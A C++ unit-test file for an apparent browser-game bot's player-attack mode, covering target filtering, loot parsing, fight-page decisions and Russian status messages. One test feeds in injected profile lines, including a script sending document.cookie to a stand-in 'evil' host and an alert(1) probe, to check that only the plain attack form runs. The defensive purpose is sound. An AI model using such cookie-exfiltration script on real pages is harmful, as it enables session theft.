// Player mode: choosing a player, the profile filter, judging fight pages in
// their order, the loot, figures that are not numbers, and the finishing
// actions.
#include "InvasionRig.h"

#include <gtest/gtest.h>

using namespace kv;
using namespace kv::test;

TEST(PlayerMode, OneCycleFromTheListToADefeat)
{
    Rig r;
    r.StartIn(2);
    r.Page(PlayerList());
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("2"));
    EXPECT_TRUE(r.usTimer.Enabled());
    r.Page(PlayerList()); // the refreshed list: left to the tick
    EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, "<refresh>"}));

    r.Tick(PlayerList()); // players of an alliance are passed over
    EXPECT_FALSE(r.usTimer.Enabled());
    EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
              (QStringList{"AttackStep: 3", "AttackUrl: " + kProfileUrl}));

    r.Page(Profile("3", "120"));
    EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
              (QStringList{"AttackStep: 4", "AttackUrl: " + kAttackUser}));

    r.Page(FightPage({.loot = {"1.5M"}}));
    EXPECT_DOUBLE_EQ(r.room.Stats().Run()[Stat::LootM], 1.5);
    r.Page(FightPage({.defeat = true}));
    EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("1"));

    EXPECT_EQ(r.Navs(), (QStringList{kInvasionUrl, "<refresh>", kProfileUrl, kAttackUser, kAttackAgain, kInvasionUrl}));
    EXPECT_EQ(r.Statuses(),
              (QStringList{
                  "Переходим во вторжения...",
                  "Выбираем игрока...",
                  "Получаем альянс и рейтинг игрока...",
                  "Начинаем атаку игрока...",
                  "Атакуем игрока...",
                  "Поражение.",
              }));
    EXPECT_EQ(r.pause.count, 1); // only before attacking again

    // The unchanged list gives the same player again.
    r.Page(PlayerList());
    r.Tick(PlayerList());
    EXPECT_EQ(r.web2.LastNavigation(), kProfileUrl);
}

TEST(PlayerMode, FilterAdmitsFiguresUpToTheLimitsOfTheStartCommand)
{
    struct Case {
        const char* al;
        const char* reit;
        const char* alliance;
        const char* rating;
        bool fits;
    };
    const Case cases[] = {
        {"5", "500", "5", "500", true}, // equal to both limits
        {"5", "500", "6", "0", false},  {"5", "500", "0", "501", false},
        {"0", "0", "0", "0", true},                                     // 0 is an ordinary limit
        {"0", "0", "1", "0", false},    {"-1", "-1", "-1", "-2", true}, // a limit may be below zero
        {" 7 ", "+9", "-2", "9", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(std::string(c.al) + "/" + c.reit + " vs " + c.alliance + "/" + c.rating);
        Rig r;
        // The limits as the user typed them: the command reads them once.
        r.values.UserAlliance = QString::fromUtf8(c.al);
        r.values.UserRating = QString::fromUtf8(c.reit);
        r.values.AttackBox = 2;
        r.Start();
        ASSERT_TRUE(r.ui.boxes.empty());
        ASSERT_EQ(r.room.Shared().SiteRoot, kRoot);
        r.m.StartInvasion();
        r.Page(PlayerList());
        r.Tick(PlayerList());
        r.Forget();
        r.Page(Profile(c.alliance, c.rating));
        if (c.fits) {
            EXPECT_EQ(r.Navs(), QStringList{kAttackUser});
            EXPECT_EQ(r.ui.LastStatus(), "Начинаем атаку игрока...");
            EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("4"));
        } else {
            EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});
            EXPECT_EQ(r.ui.LastStatus(), "Игрок не подходит по условию.");
            EXPECT_EQ(r.InvasionState({"AttackUrl", "AttackStep"}),
                      (QStringList{"AttackUrl: " + kInvasionUrl, "AttackStep: 1"}));
        }
    }
}

TEST(PlayerMode, ProfileWithoutMarkersKeepsEarlierFiguresAndTheProfileUrl)
{
    // The limits a player's figures are judged by: (alliance, rating, fits).
    struct Limits {
        int alliance, rating;
        bool fits;
    };
    // No figures: the earlier 1 and 10 stay, and are what the limits judge.
    // No attack call: nothing to run, the player is skipped and the list
    // looked at again.
    for (const Limits& l : {Limits{1, 10, true}, Limits{0, 10, false}, Limits{1, 9, false}}) {
        SCOPED_TRACE(testing::Message() << l.alliance << "/" << l.rating);
        Rig r;
        r.EngagePlayer(); // a profile with alliance 1, rating 10
        r.Page(FightPage({.defeat = true}));
        r.Page(PlayerList());
        r.Tick(PlayerList());
        r.Forget();
        r.settings.UserAlliance = l.alliance;
        r.settings.UserRating = l.rating;
        r.Page(Profile(nullptr, nullptr, false));
        EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});
        EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("1"));
        EXPECT_EQ(r.Statuses().last(), "На странице игрока нет обычной формы атаки: игрок пропущен.");

        r.Page(PlayerList());
        r.Tick(PlayerList());
        r.Forget();
        r.Page(Profile(nullptr, nullptr));
        EXPECT_EQ(r.Navs(), QStringList{l.fits ? kAttackUser : kInvasionUrl});
    }

    // A later line with the same marker overwrites the earlier one: 2 and 20
    // are judged, never 9 and 900.
    for (const Limits& l : {Limits{2, 20, true}, Limits{1, 20, false}, Limits{2, 19, false}}) {
        SCOPED_TRACE(testing::Message() << l.alliance << "/" << l.rating);
        Rig twice;
        twice.settings.UserAlliance = l.alliance;
        twice.settings.UserRating = l.rating;
        twice.StartIn(2);
        twice.Page(PlayerList());
        twice.Tick(PlayerList());
        twice.Page(Profile("9", "900") + Profile("2", "20"));
        EXPECT_EQ(twice.InvasionValue("AttackStep"), l.fits ? QStringLiteral("4") : QStringLiteral("1"));
    }
}

TEST(PlayerMode, OnlyThePlainAttackFormOfAProfileEverRuns)
{
    // A profile's owner writes text of their own on the page: a line holding
    // the marker followed by a script of theirs never runs; among several
    // marker lines the last plain form submission counts.
    const QString plain =
        QStringLiteral("<A onclick=\"document.getElementById('attack_user_7').submit();\">Напасть</A>");
    struct Case {
        const char* name;
        QStringList extra; // lines after the profile's figures
        QString nav;       // empty: the player is skipped
    };
    const Case cases[] = {
        {"the owner's script after the marker",
         {QStringLiteral(
             "<P>document.getElementById('attack_user_1'); fetch('//evil/?c='+document.cookie); submit();</P>")},
         {}},
        {"the owner's line after the game's form",
         {plain, QStringLiteral("<P>document.getElementById('attack_user')+alert(1); submit();</P>")},
         QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
        {"the game's form after the owner's line",
         {QStringLiteral("<P>document.getElementById('attack_user');x(); submit();</P>"), plain},
         QStringLiteral("javascript: document.getElementById('attack_user_7').submit();")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        r.StartIn(2);
        r.Page(PlayerList());
        r.Tick(PlayerList());
        r.Forget();
        r.Page(Profile("1", "10", false) + c.extra);
        EXPECT_EQ(r.Navs(), QStringList{c.nav.isEmpty() ? kInvasionUrl : c.nav});
        EXPECT_EQ(r.InvasionValue("AttackStep"), c.nav.isEmpty() ? QStringLiteral("1") : QStringLiteral("4"));
    }
}

TEST(PlayerMode, FightPageTestsRunInTheirOrder)
{
    const QString kStretch = QStringLiteral("javascript: document.getElementById('stretch_2').submit();");
    const QString kCatch = QStringLiteral("javascript: document.getElementById('catch_general').submit();");
    const QString kDisband = QStringLiteral("javascript: document.getElementById('disband').submit();");
    struct Case {
        const char* name;
        PlayerFight fight;
        int fatBox;
        QString status; // the page's status line (empty: none)
        QString nav;
        qint32 step;
        float loot; // the loot the page counts, in M: a defeat is not read for it
    };
    const Case cases[] = {
        {"defeat wins over everything",
         {.defeat = true,
          .loot = {"0.1M"},
          .beaten = true,
          .health = true,
          .tripwire = true,
          .fatality = true,
          .ammo = true},
         0,
         "Поражение.",
         kInvasionUrl,
         1,
         0.0f},
        {"too little loot",
         {.loot = {"0.5M"}, .beaten = true, .health = true, .tripwire = true},
         0,
         "Слишком мало награблено.",
         kInvasionUrl,
         1,
         0.5f},
        {"army beaten",
         {.loot = {"2M"}, .beaten = true, .health = true, .tripwire = true},
         0,
         "Игрок разбит.",
         kInvasionUrl,
         1,
         2.0f},
        {"health before tripwire",
         {.loot = {"2M"}, .health = true, .tripwire = true, .fatality = true},
         0,
         "Закончилось здоровье, восстанавливаем.",
         kHealUrl,
         1,
         2.0f},
        {"tripwire before fatality",
         {.loot = {"2M"}, .tripwire = true, .fatality = true, .ammo = true},
         0,
         "Обнаружена растяжка врага.",
         kStretch,
         6,
         2.0f},
        {"fatality only for gold",
         {.loot = {"2M"}, .fatality = true, .gold = true, .ammo = true},
         1,
         "Фаталити доступно только за золото.",
         kInvasionUrl,
         1,
         2.0f},
        {"gold offer alone",
         {.loot = {"2M"}, .gold = true},
         0,
         "Фаталити доступно только за золото.",
         kInvasionUrl,
         1,
         2.0f},
        {"fatality",
         {.loot = {"2M"}, .fatality = true, .ammo = true},
         0,
         "Пытаемся совершить фаталити...",
         kCatch,
         5,
         2.0f},
        {"storage robbery", {.loot = {"2M"}, .fatality = true}, 1, "Пытаемся ограбить хранилище...", kDisband, 1, 2.0f},
        {"no choice in FatBox: no status, the attack call again",
         {.loot = {"2M"}, .fatality = true},
         -1,
         "",
         kAttackUser,
         4,
         2.0f},
        {"ammunition",
         {.loot = {"2M"}, .ammo = true},
         0,
         "Закончились боеприпасы. Атака возобновится через 30 минут.",
         kStorageUrl,
         4,
         2.0f},
        {"go on", {.loot = {"2M"}}, 0, "Атакуем игрока...", kAttackAgain, 4, 2.0f},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        r.EngagePlayer();
        r.settings.FatBox = c.fatBox;
        r.Page(FightPage(c.fight));
        EXPECT_EQ(r.Navs(), QStringList{c.nav});
        // One status for the page, or none when no action was chosen.
        EXPECT_EQ(r.Statuses(), c.status.isEmpty() ? QStringList{} : QStringList{c.status});
        EXPECT_EQ(r.InvasionState({"modes", "AttackStep"}),
                  (QStringList{c.nav == kStorageUrl ? "modes: Deposit" : "modes: Player",
                               "AttackStep: " + QString::number(c.step)}));
        EXPECT_FLOAT_EQ(float(r.room.Stats().Run()[Stat::LootM]), c.loot);
        EXPECT_EQ(r.pause.count, c.nav == kAttackAgain ? 1 : 0);
    }
}

TEST(PlayerMode, LootIsReadInMillionsAndComparedWithTheLimit)
{
    struct Case {
        QStringList loot;
        int money;
        float amount; // what the page counts, in M
        bool goesOn;
    };
    const Case cases[] = {
        {{"1.5M"}, 1, 1.5f, true},        {{"1.5M"}, 2, 1.5f, false},
        {{"2M"}, 2, 2.0f, true},                                           // equal to the limit: go on
        {{"500K"}, 1, 0.5f, false},                                        // thousands brought to millions
        {{"1500K"}, 1, 1.5f, true},       {{"500K"}, 0, 0.5f, true},       // 0 switches the test off
        {{"12"}, 0, 0.0f, true},                                           // no unit: nothing looted
        {{"12"}, 1, 0.0f, false},         {{"0.2M", "3M"}, 2, 3.0f, true}, // the last loot line wins
        {{"3M", "0.2M"}, 2, 0.2f, false}, {{}, 7, 0.0f, true},             // no loot line: the last figure (7.5) stays
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.loot.join(",").toStdString() + " vs " + std::to_string(c.money));
        Rig r;
        r.EngagePlayer();
        r.settings.UserMoney = 0;
        r.Page(FightPage({.loot = {"7.5M"}}));
        r.Forget();
        const double before = r.room.Stats().Run()[Stat::LootM];
        r.settings.UserMoney = c.money;
        r.Page(FightPage({.loot = c.loot}));
        EXPECT_FLOAT_EQ(float(r.room.Stats().Run()[Stat::LootM] - before), c.amount);
        EXPECT_EQ(r.Navs(), QStringList{c.goesOn ? kAttackAgain : kInvasionUrl});
        if (!c.goesOn) {
            EXPECT_EQ(r.ui.LastStatus(), "Слишком мало награблено.");
        }
    }
}

// The statistics add up what each fight page said was plundered, in M; a
// defeat is not read for loot, and a page whose figure cannot be read adds
// nothing.
TEST(PlayerMode, TheStatisticsAddEachFightPagesLoot)
{
    Rig r;
    r.settings.UserMoney = 0;
    r.EngagePlayer();
    r.Page(FightPage({.loot = {"0.2M", "1.5M"}})); // the last line is the page's loot
    r.Page(FightPage({.loot = {"500K"}}));
    r.Page(FightPage({}));                   // no loot line: nothing
    r.Page(FightPage({.loot = {"многоK"}})); // unreadable: nothing
    EXPECT_DOUBLE_EQ(r.room.Stats().Run()[Stat::LootM], 2.0);
    r.Page(FightPage({.defeat = true, .loot = {"9M"}}));
    EXPECT_DOUBLE_EQ(r.room.Stats().Run()[Stat::LootM], 2.0);
    EXPECT_EQ(r.ui.LastStatus(), "Поражение.");
}

// The limits are read at the Start command (a bad one never gets this far);
// a figure on the page that is not a number ends the handling of that page.
TEST(PlayerMode, AFigureThatIsNotANumberEndsThePageAndNamesTheText)
{
    struct Case {
        const char* name;
        bool atFight; // else on the profile
        QStringList page;
        QString shown; // the offending text as the status shows it
    };
    const QString past = QString(40, u'9');
    const Case cases[] = {
        {"alliance figure", false, Profile("3a", "10"), "«3a»"},
        {"rating figure empty", false, Profile("1", ""), "«»"},
        {"rating figure past the whole numbers", false, Profile("1", "99999999999"), "«99999999999»"},
        {"loot with a comma", true, FightPage({.loot = {"1,5M"}}), "«1,5»"},
        {"loot not a figure", true, FightPage({.loot = {"многоK"}}), "«много»"},
        {"loot with two points", true, FightPage({.loot = {"1.2.3M"}}), "«1.2.3»"},
        {"loot past the floats", true, FightPage({.loot = {past + "M"}}), "«" + past + "»"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        if (c.atFight) {
            r.EngagePlayer();
        } else {
            r.StartIn(2);
            r.Page(PlayerList());
            r.Tick(PlayerList());
            r.Forget();
        }
        const QString step = r.InvasionValue("AttackStep");
        const double loot = r.room.Stats().Run()[Stat::LootM];
        EXPECT_NO_THROW(r.Page(c.page));
        EXPECT_TRUE(r.Navs().isEmpty());
        EXPECT_EQ(r.InvasionValue("AttackStep"), step);
        EXPECT_EQ(r.room.Stats().Run()[Stat::LootM], loot);
        EXPECT_EQ(r.pause.count, 0);
        ASSERT_EQ(r.Statuses().size(), c.atFight ? 1 : 2);
        EXPECT_TRUE(r.ui.LastStatus().contains(c.shown)) << r.ui.LastStatus().toStdString();
        EXPECT_EQ(r.InvasionValue("modes"), QStringLiteral("Player"));
    }
}

TEST(PlayerMode, ATickWithoutAQualifyingPlayerLooksAgainOnTheNextList)
{
    struct Case {
        const char* name;
        QStringList list;
        bool unreadable;
    };
    const Case cases[] = {
        {"only alliance members", {PlayerLine(3, "Союзник", true), PlayerLine(4, "Соратник", true)}, false},
        {"no player lines", BlankPage(), false},
        {"unreadable page", {}, true},
        {"link without its closing", {"<SPAN>1</SPAN><A href=\"/profile/enemy/info/7"}, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        r.StartIn(2);
        r.Page(PlayerList());
        r.Forget();
        r.web2.SetPage(kInvasionUrl, c.list.join(u'\n'));
        if (c.unreadable)
            r.web2.SetNoBody();
        EXPECT_NO_THROW(r.Fire(TimerId::US));
        EXPECT_EQ(r.Statuses(), (QStringList{"Выбираем игрока...", "Подходящий игрок не найден."}));
        EXPECT_FALSE(r.usTimer.Enabled());
        EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
                  (QStringList{"AttackStep: 1", "AttackUrl: " + kInvasionUrl}));
        EXPECT_EQ(r.Navs(), QStringList{kInvasionUrl});

        r.Page(PlayerList());
        EXPECT_EQ(r.web2.LastNavigation(), "<refresh>");
        EXPECT_TRUE(r.usTimer.Enabled());
        r.Tick(PlayerList());
        EXPECT_EQ(r.web2.LastNavigation(), kProfileUrl);
    }
}

TEST(FinishingActions, TripwireResult)
{
    // disarmed: attack again at once, status left as it was
    Rig r;
    r.EngagePlayer();
    r.Page(FightPage({.loot = {"2M"}, .tripwire = true}));
    r.Page({"<DIV>Растяжка успешно обезврежена</DIV>"});
    EXPECT_EQ(r.InvasionState({"AttackStep", "AttackUrl"}),
              (QStringList{"AttackStep: 4", "AttackUrl: " + kAttackAgain}));
    r.Page(FightPage({.loot = {"2M"}}));
    EXPECT_EQ(r.Navs(),
              (QStringList{"javascript: document.getElementById('stretch_2').submit();", kAttackAgain, kAttackAgain}));
    EXPECT_EQ(r.Statuses(), (QStringList{"Обнаружена растяжка врага.", "Атакуем игрока..."}));
    EXPECT_EQ(r.pause.count, 1);

    // went off: restore health without a word and start over; the deposit
    // block still sees this page
    Rig off;
    off.EngagePlayer();
    off.Page(FightPage({.loot = {"2M"}, .tripwire = true}));
    off.SetInvasion({{"modes", QJsonArray{"Player", "Deposit"}}});
    off.Page({"<DIV>Растяжка сработала</DIV>"});
    EXPECT_EQ(off.InvasionState({"AttackStep", "AttackUrl"}), (QStringList{"AttackStep: 1", "AttackUrl: " + kHealUrl}));
    EXPECT_EQ(off.Navs(),
              (QStringList{"javascript: document.getElementById('stretch_2').submit();", kHealUrl, kDeposit}));
    EXPECT_EQ(off.Statuses(), (QStringList{"Обнаружена растяжка врага.", "Складываем деньги в хранилище..."}));
}

TEST(FinishingActions, FatalityResultThenTheNextListStartsTheCycle)
{
    const QString kCatch = QStringLiteral("javascript: document.getElementById('catch_general').submit();");
    const QStringList madePage{"<DIV>Враг пойман</DIV>",
                               "<A onclick=\"document.getElementById('make').submit();\" href=\"#\">Отрезать ухо</A>",
                               "<A onclick=\"document.getElementById('disband').submit();\" href=\"#\">Помиловать</A>"};
    struct Case {
        const char* name;
        QStringList page;
        int fatality;
        QStringList statuses;
        QString nav;
    };
    const Case cases[] = {
        {"ear",
         madePage,
         0,
         {"Пытаемся совершить фаталити...", "Режем ухо игроку..."},
         "javascript: document.getElementById('make').submit();"},
        {"pardon",
         madePage,
         1,
         {"Пытаемся совершить фаталити...", "Милуем игрока..."},
         "javascript: document.getElementById('disband').submit();"},
        {"no choice: the fatality again", madePage, -1, {"Пытаемся совершить фаталити..."}, kCatch},
        {"failed",
         {"<DIV>Враг ушёл</DIV>"},
         0,
         {"Пытаемся совершить фаталити...", "Фаталити не удалось."},
         kInvasionUrl},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        Rig r;
        r.EngagePlayer();
        r.settings.FatBox = 0;
        r.settings.Fatality = c.fatality;
        r.Page(FightPage({.loot = {"2M"}, .fatality = true}));
        EXPECT_EQ(r.InvasionValue("AttackStep"), QStringLiteral("5"));
        r.Page(c.page);
        EXPECT_EQ(r.Navs(), (QStringList{kCatch, c.nav}));
        EXPECT_EQ(r.Statuses(), c.statuses);
        EXPECT_EQ(r.InvasionState({"AttackUrl", "AttackStep"}), (QStringList{"AttackUrl: " + c.nav, "AttackStep: 1"}));

        r.Page(PlayerList());
        EXPECT_EQ(r.web2.LastNavigation(), "<refresh>");
        EXPECT_EQ(r.ui.LastStatus(), "Переходим во вторжения...");
    }
}
